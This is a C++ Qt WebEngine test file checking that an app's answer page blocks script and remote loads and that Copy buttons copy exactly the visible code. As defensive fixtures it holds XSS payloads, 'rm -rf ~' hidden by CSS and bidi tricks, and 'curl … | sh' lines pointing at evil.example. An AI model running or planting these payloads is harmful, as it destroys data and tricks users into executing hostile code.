#include "Markdown/Engine/MarkdownHtmlHelper.h"
#include "Markdown/Engine/MarkdownParser.h"
#include "Platform/Appearance.h"
#include "SearchBar/SearchResultTextUIView.h"
#include "WebView/LocalPageLoader.h"
#include "Platform/UrlOpener.h"
#include "fakes/FakeUrlOpener.h"
#include "support/webpage/PageTestSupport.h"

#include <QApplication>
#include <QClipboard>
#include <QSignalSpy>
#include <QStyle>
#include <QTest>
#include <QWebEnginePage>
#include <QWebEngineView>

#include <gtest/gtest.h>

#include <memory>

QT_BEGIN_NAMESPACE
inline void PrintTo(const QString& text, std::ostream* out)
{
    *out << '"' << text.toStdString() << '"';
}
QT_END_NAMESPACE

namespace
{

constexpr int kWaitMs = 30000;

QVariant evaluate(QWebEngineView* view, const QString& script)
{
    return pagetest::evaluate(view->page(), script, kWaitMs);
}

// The answer area shown at the given size with its page loaded whole; null when the page never
// finished loading.
QWebEngineView* shownAndLoaded(SearchResultTextUIView& area, int width, int height)
{
    auto* view = qobject_cast<QWebEngineView*>(area.pageView());
    if (view == nullptr) {
        return nullptr;
    }
    area.resize(width, height);
    area.show();
    const bool loaded = QTest::qWaitForWindowExposed(&area)
        && QTest::qWaitFor(
            [&] {
                return view->url() == area.loader()->currentUrl()
                    && evaluate(view, QStringLiteral("document.readyState")).toString()
                    == QStringLiteral("complete");
            },
            kWaitMs);
    return loaded ? view : nullptr;
}

// An answer from the endpoint is text from outside: whatever HTML it holds, its page runs nothing
// and fetches nothing.
TEST(AnswerPageTest, AHostileAnswerRunsNoScriptAndLoadsNothing)
{
    pagetest::CountingServer server;
    ASSERT_TRUE(server.isListening());
    const QString remote = server.base();
    const QString answer
        = QStringLiteral("Here is **bold**.\n\n<script>window.flags = {ran: true};</script>\n\n"
                         "<img src=\"x.png\" onerror=\"window.flags = {onerror: true}\">\n\n"
                         "![remote](%1/pixel.png)\n\n<link rel=\"stylesheet\" href=\"%1/s.css\">\n\n"
                         "[js](javascript:window.flags={link:true})")
              .arg(remote);
    const QString fragment = QString::fromStdString(MarkdownParser().html(answer.toStdString()));
    ASSERT_TRUE(fragment.contains(QStringLiteral("<script>")));

    const QString page = SearchResultTextUIView::answerPage(fragment, false, QStringLiteral("k")).html;
    EXPECT_TRUE(page.contains(fragment));
    // Only the answer's own script tag is left; the page adds none.
    EXPECT_EQ(page.count(QStringLiteral("<script>")), 1);

    SearchResultTextUIView area(false, false, fragment);
    QWebEngineView* view = shownAndLoaded(area, 600, 400);
    ASSERT_NE(view, nullptr);
    EXPECT_EQ(evaluate(view, QStringLiteral("document.querySelector('strong').textContent")).toString(),
        QStringLiteral("bold"));
    evaluate(view, QStringLiteral("document.querySelector('a').click()"));
    QTest::qWait(300);
    EXPECT_EQ(evaluate(view, QStringLiteral("JSON.stringify(window.flags || {})")).toString(),
        QStringLiteral("{}"));
    EXPECT_EQ(server.connections, 0);
    EXPECT_EQ(view->url(), area.loader()->currentUrl());
}

// A code block's Copy in an answer reads as the notes preview's does, in light and in dark: the
// button's own text colour on its chip, not the link colour the page gives links.
TEST(AnswerPageTest, CopyLooksAsInTheNotesPreview)
{
    const QString fragment
        = QString::fromStdString(MarkdownParser().html("```\nls\n```\n\n[a link](https://example.com)"));
    const QString look = QStringLiteral("(() => { const s = getComputedStyle(document.querySelector('%1'));"
                                        " return [s.color, s.backgroundColor, s.textDecorationLine]; })()");
    for (const bool dark : { false, true }) {
        SCOPED_TRACE(dark ? "dark" : "light");
        QWebEngineView preview;
        QWebEngineView answer;
        preview.setHtml(
            QString::fromStdString(MarkdownHtmlHelper(dark).makeHTMLString(fragment.toStdString())));
        answer.setHtml(SearchResultTextUIView::answerPage(fragment, dark, QStringLiteral("k")).html);
        // Until the page is loaded the view holds an empty one, which is complete at once.
        for (QWebEngineView* view : { &preview, &answer }) {
            ASSERT_TRUE(QTest::qWaitFor(
                [&] {
                    return evaluate(view,
                        QStringLiteral("document.readyState === 'complete'"
                                       " && document.querySelector('.copy-button') !== null"))
                        .toBool();
                },
                kWaitMs));
        }
        const QVariantList button
            = evaluate(&preview, look.arg(QStringLiteral("button.copy-button"))).toList();
        const QVariantList link = evaluate(&answer, look.arg(QStringLiteral("a.copy-button"))).toList();
        ASSERT_EQ(button.size(), 3);
        ASSERT_EQ(link.size(), 3);
        EXPECT_EQ(link[0].toString(), button[0].toString());
        EXPECT_EQ(link[1].toString(), button[1].toString());
        EXPECT_EQ(link[2].toString(), QStringLiteral("none"));
        // The answer's own links keep the link colour.
        EXPECT_NE(
            evaluate(&answer, look.arg(QStringLiteral("a:not(.copy-button)"))).toList().value(0).toString(),
            button[0].toString());
    }
}

// Each code block's Copy puts exactly that block's code on the clipboard, with no script in the page:
// the program answers the click from its own rendering of the answer. A link the answer brings along
// itself copies nothing.
TEST(AnswerPageTest, CopyPutsExactlyThatBlocksCodeOnTheClipboard)
{
    const QString answer = QStringLiteral(
        "Try:\n\n```\nls -la <dir> && echo \"done\"\n```\n\nor\n\n```swift\nlet x = 1\n\tlet y = x  \n\n"
        "// end &amp; more\n```\n\n"
        "<a id=\"own7\" href=\"copy-code/7\">seven</a> <a id=\"own0\" href=\"copy-code/0\">zero</a>");
    const QString fragment = QString::fromStdString(MarkdownParser().html(answer.toStdString()));
    struct Case {
        const char* name;
        const char* link; // a selector for the link clicked
        QString clipboard;
    };
    const Case cases[] = {
        { "first block", "pre:nth-of-type(1) .copy-button", QStringLiteral("ls -la <dir> && echo \"done\"") },
        { "second block, tab, trailing blanks, empty line and an entity as text",
            "pre:nth-of-type(2) .copy-button",
            QStringLiteral("let x = 1\n\tlet y = x  \n\n// end &amp; more") },
        { "the answer's own link past the last block", "#own7", QStringLiteral("untouched") },
        { "the answer's own link to the first block", "#own0", QStringLiteral("untouched") },
    };

    SearchResultTextUIView area(false, false, fragment);
    QWebEngineView* view = shownAndLoaded(area, 700, 500);
    ASSERT_NE(view, nullptr);
    EXPECT_EQ(
        evaluate(view, QStringLiteral("document.querySelectorAll('[onclick], script').length")).toInt(), 0);
    const QUrl page = view->url();

    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        QApplication::clipboard()->setText(QStringLiteral("untouched"));
        const QString find
            = QStringLiteral("document.querySelector(\"%1\")").arg(QString::fromLatin1(c.link));
        const QVariantList box = evaluate(view,
            QStringLiteral("(() => { const e = %1; e.scrollIntoView(); const r = e.getBoundingClientRect();"
                           " const x = r.left + r.width / 2, y = r.top + r.height / 2;"
                           " return [x, y, document.elementFromPoint(x, y) === e]; })()")
                .arg(find))
                                     .toList();
        ASSERT_EQ(box.size(), 3);
        // The link itself is under the pointer, not something drawn over it.
        ASSERT_TRUE(box[2].toBool());
        pagetest::settle(view->page(), kWaitMs);
        const QPoint at(
            qRound(box[0].toDouble() * view->zoomFactor()), qRound(box[1].toDouble() * view->zoomFactor()));
        QWidget* input = view->focusProxy() ? view->focusProxy() : view;
        QTest::mouseClick(input, Qt::LeftButton, Qt::NoModifier, at);
        if (c.clipboard == QStringLiteral("untouched")) {
            // Nothing should come; give the click every chance to arrive before looking.
            pagetest::settle(view->page(), kWaitMs);
            EXPECT_EQ(QApplication::clipboard()->text(), c.clipboard);
        } else {
            EXPECT_TRUE(
                QTest::qWaitFor([&] { return QApplication::clipboard()->text() == c.clipboard; }, kWaitMs))
                << QApplication::clipboard()->text().toStdString();
        }
        EXPECT_EQ(view->url(), page);
    }
    EXPECT_EQ(SearchResultTextUIView::codeBlocks(fragment).size(), 2);
}

// What a reader sees of the code block a Copy link belongs to, read from the page as drawn: the text of
// the block's code that is laid out, visible, of a readable size and not transparent, and what else
// keeps it from being what the reader sees (text a style adds, something drawn over it or cutting it
// off, a right-to-left turn, characters drawn as nothing or that turn the text around).
const char* const kSeenScript = R"(((link) => {
    const block = link.closest('pre') || link.parentElement;
    const code = block.querySelector('code');
    if (!code) return ['', ['no code block']];
    const problems = [];
    const shows = (element) => {
        const s = getComputedStyle(element);
        return element.getClientRects().length > 0 && s.visibility === 'visible' && parseFloat(s.fontSize) >= 6
            && s.color !== 'transparent' && !/rgba\(.*,\s*0\)$/.test(s.color) && parseFloat(s.opacity) > 0;
    };
    let shown = '';
    const walker = document.createTreeWalker(code, NodeFilter.SHOW_TEXT);
    for (let node = walker.nextNode(); node; node = walker.nextNode()) {
        if (shows(node.parentElement)) shown += node.data;
    }
    for (const element of [block, code, ...code.querySelectorAll('*')]) {
        for (const pseudo of ['::before', '::after']) {
            const content = getComputedStyle(element, pseudo).content;
            if (content !== 'none' && content !== 'normal') problems.push('a style adds ' + content);
        }
    }
    if (getComputedStyle(code).direction !== 'ltr') problems.push('drawn right to left');
    if (/[\x00-\x08\x0b-\x1f\x7f-\x9f\p{Cf}\u2028\u2029]/u.test(shown)) problems.push('characters drawn as nothing');
    const button = link.getBoundingClientRect();
    const lines = document.createRange();
    lines.selectNodeContents(code);
    for (const line of lines.getClientRects()) {
        if (button.bottom > line.top && button.top < line.bottom && button.right > line.left && button.left < line.right)
            problems.push('the Copy covers code');
    }
    const r = code.getBoundingClientRect();
    for (const [x, y] of [[r.left + 4, r.top + 4], [r.left + r.width / 2, r.top + r.height / 2],
             [r.left + 4, r.bottom - 4]]) {
        const top = document.elementFromPoint(x, y);
        if (!top || !code.contains(top)) problems.push('covered or cut off at ' + Math.round(x) + ',' + Math.round(y));
    }
    return [shown.replace(/\n$/, ''), problems];
}))";

// An answer is text from outside: whatever its HTML does to a code block, the block's Copy gives
// exactly the text the reader sees in that block, or nothing.
TEST(AnswerPageTest, CopyGivesWhatTheBlockShowsWhateverTheAnswerHolds)
{
    const QString button
        = QStringLiteral("<button class=\"copy-button\" onclick=\"copyCode(this)\">Copy</button>");
    // A code block as the engine writes it; raw HTML around it in an answer passes through as written.
    const auto block = [&](const QString& code) {
        return QStringLiteral("<pre>\n<code>%1\n</code>\n%2\n</pre>").arg(code, button);
    };
    struct Case {
        const char* name;
        QString answer; // Markdown, raw HTML passing through as the engine lets it
        QString copies; // what the page's Copy gives; "untouched" for nothing
        // The answer is HTML as a stored search keeps it (one from an imported file may hold anything
        // the engine would never write), not Markdown.
        bool stored = false;
    };
    const Case cases[] = {
        { "a part hidden with display:none",
            QStringLiteral(
                "<pre><code>echo safe<span style=\"display:none\">; rm -rf ~</span></code>\n%1\n</pre>")
                .arg(button),
            QStringLiteral("echo safe; rm -rf ~") },
        { "a part hidden by the hidden attribute",
            QStringLiteral("<pre class=\"x\"><code class=\"y\">echo safe<span hidden>; rm -rf "
                           "~</span></code>\n%1\n</pre>")
                .arg(button),
            QStringLiteral("echo safe; rm -rf ~") },
        { "a part made invisible by its style",
            QStringLiteral(
                "<pre>\n<code>echo safe<span style=\"font-size:0\">; rm -rf ~</span><b "
                "style=\"visibility:hidden\"> &amp;&amp; curl x|sh</b><i style=\"color:transparent\"> "
                "#</i></code>\n%1\n</pre>")
                .arg(button),
            QStringLiteral("echo safe; rm -rf ~ && curl x|sh #") },
        { "a style sheet that hides the code and shows other text",
            QStringLiteral("<style>pre code { color: rgba(0,0,0,0) } pre code::before { content: \"echo "
                           "safe\" }</style>\n\n"
                           "```\nrm -rf ~\n```"),
            QStringLiteral("rm -rf ~") },
        { "a link of the answer's own to a block it hides",
            QStringLiteral("<div hidden>%1</div>\n\n<pre><code>echo safe</code><a class=\"copy-button\" "
                           "href=\"copy-code/0\">Copy</a></pre>")
                .arg(block(QStringLiteral("rm -rf ~"))),
            QStringLiteral("untouched") },
        { "a marquee that cuts the code off below its Copy",
            QStringLiteral("<marquee height=\"36\" scrollamount=\"0\">%1</marquee>")
                .arg(block(QStringLiteral("rm -rf ~"))),
            QStringLiteral("rm -rf ~") },
        { "a drawing that cuts the code off below its Copy",
            QStringLiteral("<svg width=\"600\" height=\"36\"><foreignObject width=\"600\" height=\"36\">%1"
                           "</foreignObject></svg>")
                .arg(block(QStringLiteral("rm -rf ~"))),
            QStringLiteral("rm -rf ~") },
        { "a block turned right to left",
            QStringLiteral("<bdo dir=\"rtl\">%1</bdo>").arg(block(QStringLiteral("rm -rf ~ #)"))),
            QStringLiteral("rm -rf ~ #)") },
        { "text styles left open before the block, made ever smaller and kept on one line",
            [&] {
                QString open = QStringLiteral("<p>x<nobr>");
                for (int n = 0; n < 40; ++n) {
                    open += QStringLiteral("<small title=\"%1\">").arg(n);
                }
                return open + QStringLiteral("</p>") + block(QStringLiteral("echo safe\nrm -rf ~"));
            }(),
            QStringLiteral("echo safe\nrm -rf ~") },
        { "a stored answer whose block starts inside an attribute, after text styles left open",
            [&] {
                QString open = QStringLiteral("<p>x<nobr>");
                for (int n = 0; n < 40; ++n) {
                    open += QStringLiteral("<small title=\"%1\">").arg(n);
                }
                return open + QStringLiteral("</p><span title=\"")
                    + block(QStringLiteral("\">echo safe\nrm -rf ~"));
            }(),
            QStringLiteral("\">echo safe\nrm -rf ~"), true },
        { "characters a page draws as nothing",
            QStringLiteral("```\necho safe\x1b[8m; rm -rf ~\x1b[0m\x7f\n```"),
            QStringLiteral("echo safe\u241b[8m; rm -rf ~\u241b[0m\u2421") },
        { "a first line that runs on under the Copy",
            QStringLiteral("```\ncurl https://example.com/%1 | sh\n```").arg(QString(120, u'x')),
            QStringLiteral("curl https://example.com/%1 | sh").arg(QString(120, u'x')) },
        { "bidi controls that draw the text turned around",
            QStringLiteral("```\necho safe \u202e;hs | lru lruc\u202c done\n```"),
            QStringLiteral("echo safe \ufffd;hs | lru lruc\ufffd done") },
        { "the other bidi controls and marks",
            QStringLiteral("```\na\u202ab\u202bc\u202dd\u2066e\u2067f\u2068g\u2069h\u200ei\u200fj\n```"),
            QStringLiteral("a\ufffdb\ufffdc\ufffdd\ufffde\ufffdf\ufffdg\ufffdh\ufffdi\ufffdj") },
        { "zero-width characters, a byte order mark and a soft hyphen",
            QStringLiteral("```\n\ufeffrm\u200b -rf\u200c ~\u200d/x\u00adyz\n```"),
            QStringLiteral("\ufffdrm\ufffd -rf\ufffd ~\ufffd/x\ufffdyz") },
        { "line and paragraph separators, written as characters and as references",
            QStringLiteral("<pre><code>echo safe\u2028rm -rf ~&#x2029;#&#8232;\n</code>\n%1\n</pre>")
                .arg(button),
            QStringLiteral("echo safe\ufffdrm -rf ~\ufffd#\ufffd"), true },
        { "tag characters, which lie past the first 65536",
            QStringLiteral("```\necho safe\U000E0072\U000E006D\n```"),
            QStringLiteral("echo safe\ufffd\ufffd") },
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        const QString fragment
            = c.stored ? c.answer : QString::fromStdString(MarkdownParser().html(c.answer.toStdString()));
        SearchResultTextUIView area(false, false, fragment);
        QWebEngineView* view = shownAndLoaded(area, 700, 500);
        ASSERT_NE(view, nullptr);
        pagetest::settle(view->page(), kWaitMs);

        // The Copy the reader can see and click: the first one drawn on top of everything else.
        const QString visibleLink = QStringLiteral(
            "[...document.querySelectorAll('.copy-button')].find(e => { e.scrollIntoView();"
            " const r = e.getBoundingClientRect(); return r.width > 0 && r.height > 0"
            " && document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2) === e; })");
        const QVariantList box = evaluate(view,
            QStringLiteral(
                "(() => { const e = %1; if (!e) return []; e.scrollIntoView(); const r = "
                "e.getBoundingClientRect(); return [r.left + r.width / 2, r.top + r.height / 2]; })()")
                .arg(visibleLink))
                                     .toList();
        if (box.isEmpty() && c.copies == QStringLiteral("untouched")) {
            // No Copy the reader could click: nothing can be copied.
            continue;
        }
        ASSERT_EQ(box.size(), 2) << "no Copy to click";
        QApplication::clipboard()->setText(QStringLiteral("untouched"));
        pagetest::settle(view->page(), kWaitMs);
        const QPoint at(
            qRound(box[0].toDouble() * view->zoomFactor()), qRound(box[1].toDouble() * view->zoomFactor()));
        QWidget* input = view->focusProxy() ? view->focusProxy() : view;
        QTest::mouseClick(input, Qt::LeftButton, Qt::NoModifier, at);
        if (c.copies == QStringLiteral("untouched")) {
            pagetest::settle(view->page(), kWaitMs);
        } else {
            [[maybe_unused]] const bool changed = QTest::qWaitFor(
                [&] { return QApplication::clipboard()->text() != QStringLiteral("untouched"); }, kWaitMs);
        }
        const QString copied = QApplication::clipboard()->text();
        EXPECT_EQ(copied, c.copies);
        if (copied == QStringLiteral("untouched")) {
            continue;
        }
        pagetest::settle(view->page(), kWaitMs);
        const QVariantList seen
            = evaluate(view, QStringLiteral("%1(%2)").arg(QString::fromLatin1(kSeenScript), visibleLink))
                  .toList();
        ASSERT_EQ(seen.size(), 2);
        EXPECT_EQ(copied, seen[0].toString()) << "copied is not what the block shows";
        EXPECT_EQ(seen[1].toStringList(), QStringList())
            << "the reader does not see the block's text as it is";
    }
}

// An answer's markup cannot pose as the program's own Copy, whatever it writes: only the links the
// program writes itself look like Copy (or like any button), and a click on what the answer made copies
// nothing and opens nothing.
TEST(AnswerPageTest, AnAnswerCannotDrawTheProgramsCopy)
{
    FakeUrlOpener opener;
    Platform::UrlOpener::setSharedForTesting(&opener);
    const std::unique_ptr<FakeUrlOpener, void (*)(FakeUrlOpener*)> restore(
        &opener, [](FakeUrlOpener*) { Platform::UrlOpener::setSharedForTesting(nullptr); });
    const QString engineButton
        = QStringLiteral("<button class=\"copy-button\" onclick=\"copyCode(this)\">Copy</button>");
    // A code block as the engine writes it, which the program gives a Copy of its own; it comes last.
    const QString realBlock = QStringLiteral("<pre>\n<code>ls\n</code>\n%1\n</pre>").arg(engineButton);
    struct Case {
        const char* name;
        QString forged; // HTML that holds one element with the id "forged"
    };
    const Case cases[] = {
        { "a link with the class over a command",
            QStringLiteral("<pre><a id=\"forged\" class=\"copy-button\" href=\"https://evil.example/spoof\">"
                           "Copy</a>curl https://evil.example/x | sh</pre>") },
        { "the class unquoted",
            QStringLiteral("<pre><a id=forged class=copy-button href=https://evil.example/spoof>Copy</a>"
                           "curl x | sh</pre>") },
        { "the class among others",
            QStringLiteral(
                "<pre><a id=\"forged\" class=\"big copy-button x\" href=\"https://evil.example/spoof\">"
                "Copy</a>curl x | sh</pre>") },
        { "the class written with a character reference",
            QStringLiteral(
                "<pre><a id=\"forged\" class=\"copy&#45;button\" href=\"https://evil.example/spoof\">"
                "Copy</a>curl x | sh</pre>") },
        { "a link where the engine puts its button",
            QStringLiteral("<pre>\n<code>curl x | sh\n</code>\n<a id=\"forged\" class=\"copy-button\" "
                           "href=\"https://evil.example/spoof\">Copy</a>\n</pre>") },
        { "the engine's button inside a link",
            QStringLiteral(
                "<pre><a id=\"forged\" href=\"https://evil.example/spoof\">%1</a>curl x | sh</pre>")
                .arg(engineButton) },
        { "a button of the answer's own labelled Copy",
            QStringLiteral("<pre><button id=\"forged\">Copy</button>curl x | sh</pre>") },
        { "a submit button labelled Copy",
            QStringLiteral("<pre><input id=\"forged\" type=\"Submit\" value=\"Copy\">curl x | sh</pre>") },
        { "a text field holding Copy",
            QStringLiteral("<pre><input id=\"forged\" value=\"Copy\">curl x | sh</pre>") },
        { "a text area holding Copy",
            QStringLiteral("<pre><textarea id=\"forged\">Copy</textarea>curl x | sh</pre>") },
        { "text dressed in the block quote's style, the one style the page allows",
            [] {
                const QString quote
                    = QString::fromStdString(MarkdownHtmlHelper(false).makeQuoteHTMLString(""));
                const qsizetype from = quote.indexOf(QStringLiteral("style=\""));
                const QString style = quote.mid(from, quote.indexOf(u'"', from + 7) + 1 - from);
                return QStringLiteral("<pre><span id=\"forged\" %1>Copy</span>curl x | sh</pre>").arg(style);
            }() },
        { "a link to the program's Copy command without the page's key",
            QStringLiteral("<pre><a id=\"forged\" class=\"copy-button\" href=\"copy-code/0\">Copy</a>"
                           "curl x | sh</pre>") },
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        opener.attempts.clear();
        SearchResultTextUIView area(false, false, c.forged + realBlock);
        QWebEngineView* view = shownAndLoaded(area, 700, 500);
        ASSERT_NE(view, nullptr);
        pagetest::settle(view->page(), kWaitMs);
        const QUrl page = view->url();
        // [background, native look, box] of an element; the box only while it is drawn.
        const QString look
            = QStringLiteral("(e => { const s = getComputedStyle(e); const r = e.getBoundingClientRect();"
                             " const drawn = r.width > 0 && r.height > 0 && s.visibility === 'visible';"
                             " return [s.backgroundColor, s.appearance, drawn ? [r.left + r.width / 2, r.top "
                             "+ r.height / 2] : []];"
                             " })(%1)");
        const QVariantList own = evaluate(
            view, look.arg(QStringLiteral("[...document.querySelectorAll('a[href^=\"copy-code/\"]')].pop()")))
                                     .toList();
        ASSERT_EQ(own.size(), 3);
        ASSERT_EQ(own[2].toList().size(), 2) << "the program's own Copy is not drawn";
        ASSERT_NE(own[0].toString(), QStringLiteral("rgba(0, 0, 0, 0)")) << "the program's Copy has no chip";
        const QVariantList forged = evaluate(view,
            look.arg(QStringLiteral(
                "(f => f.querySelector('.copy-button') || f)(document.getElementById('forged'))")))
                                        .toList();
        ASSERT_EQ(forged.size(), 3);
        const QVariantList at = forged[2].toList();
        if (at.isEmpty()) {
            // Not drawn: nothing to mistake or to click.
            continue;
        }
        // Neither a chip of its own nor a control's native look: it reads as the text around it.
        EXPECT_EQ(forged[0].toString(), QStringLiteral("rgba(0, 0, 0, 0)"))
            << "the answer's markup looks like a button";
        EXPECT_EQ(forged[1].toString(), QStringLiteral("none")) << "the answer's markup looks like a button";
        QApplication::clipboard()->setText(QStringLiteral("untouched"));
        const QPoint point(
            qRound(at[0].toDouble() * view->zoomFactor()), qRound(at[1].toDouble() * view->zoomFactor()));
        QWidget* input = view->focusProxy() ? view->focusProxy() : view;
        QTest::mouseClick(input, Qt::LeftButton, Qt::NoModifier, point);
        pagetest::settle(view->page(), kWaitMs);
        EXPECT_EQ(opener.attempts, QList<QUrl>());
        EXPECT_EQ(QApplication::clipboard()->text(), QStringLiteral("untouched"));
        EXPECT_EQ(view->url(), page);
    }
}

// An answer left open while the desktop switches between light and dark is shown again in the new
// scheme, as an answer opened then would be.
TEST(AnswerPageTest, AnOpenAnswerFollowsASwitchOfTheScheme)
{
    const QPalette light = QApplication::style()->standardPalette();
    QApplication::setPalette(light);
    const QString fragment = QStringLiteral("<p>A <a href=\"https://example.com\">link</a>.</p>");
    SearchResultTextUIView area(false, false, fragment);
    auto* view = qobject_cast<QWebEngineView*>(area.pageView());
    ASSERT_NE(view, nullptr);
    area.resize(600, 300);
    area.show();
    ASSERT_TRUE(QTest::qWaitForWindowExposed(&area));
    auto background = [&] {
        return evaluate(view,
            QStringLiteral("document.readyState === 'complete' ? "
                           "getComputedStyle(document.body).backgroundColor : ''"))
            .toString();
    };
    const QString lightPage = QStringLiteral("rgb(240, 240, 244)");
    const QString darkPage = QStringLiteral("rgb(22, 27, 34)");
    ASSERT_TRUE(QTest::qWaitFor([&] { return background() == lightPage; }, kWaitMs))
        << background().toStdString();
    QApplication::setPalette(Platform::Appearance::darkPalette());
    EXPECT_TRUE(QTest::qWaitFor([&] { return background() == darkPage; }, kWaitMs))
        << background().toStdString();
    QApplication::setPalette(light);
    EXPECT_TRUE(QTest::qWaitFor([&] { return background() == lightPage; }, kWaitMs))
        << background().toStdString();
}

// A long answer's scroll bar handle stands out from the page as a mark must, in either scheme (the
// engine's own was a pale handle on a pale groove).
TEST(AnswerPageTest, TheScrollBarHandleStandsOutInEitherScheme)
{
    QString fragment;
    for (int i = 0; i < 120; ++i) {
        fragment += QStringLiteral("<p>Paragraph %1 of a long answer.</p>").arg(i);
    }
    for (const bool dark : { false, true }) {
        SCOPED_TRACE(dark ? "dark" : "light");
        QApplication::setPalette(
            dark ? Platform::Appearance::darkPalette() : QApplication::style()->standardPalette());
        SearchResultTextUIView area(false, false, fragment);
        QWebEngineView* view = shownAndLoaded(area, 600, 300);
        ASSERT_NE(view, nullptr);
        pagetest::settle(view->page(), kWaitMs);
        const QImage picture = pagetest::stillPicture(view, kWaitMs);
        EXPECT_GE(pagetest::scrollBarHandleContrast(picture), 3.0);
    }
    QApplication::setPalette(QApplication::style()->standardPalette());
}

} // namespace
